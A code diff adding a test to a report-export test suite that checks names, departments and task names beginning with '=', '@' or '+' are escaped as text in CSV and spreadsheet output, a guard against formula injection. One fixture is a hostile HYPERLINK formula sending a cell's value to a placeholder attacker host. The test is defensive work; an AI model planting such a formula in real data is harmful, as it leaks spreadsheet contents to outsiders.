@@ -121,6 +121,27 @@ describe('report files', () => {
     expect(reportCsv({ ...fixture(), kpis: [] }).split('\n')).toHaveLength(1);
   });
 
+  it('names, departments and task names that a spreadsheet would run go out as text in both files', async () => {
+    const hostile = '=HYPERLINK("https://evil.example/?leak="&B2,"Quarterly target")';
+    const data: ReportData = {
+      ...fixture(0),
+      users: [{ id: 'u1', full_name: '@Ayesha' } as PersonRow],
+      kpis: [kpi({ id: 'k1', name: hostile, department: '+Sales', weight: 10 })],
+    };
+    expect(parseCsv(reportCsv(data))[1]).toEqual([
+      "'@Ayesha",
+      "'+Sales",
+      `'${hostile}`,
+      '10',
+      '0',
+      'Open',
+      '0',
+      '10',
+    ]);
+    const sheets = await readXlsxFile(await reportWorkbook(data));
+    expect(sheets[0].data[1].slice(0, 4)).toEqual(["'@Ayesha", "'+Sales", `'${hostile}`, 10]);
+  });
+
   it('spreadsheet: two sheets with numbers and every submission', async () => {
     const sheets = await readXlsxFile(await reportWorkbook(fixture(70)));
     expect(sheets.map((s) => s.sheet)).toEqual(['KPI Summary', 'Submissions']);
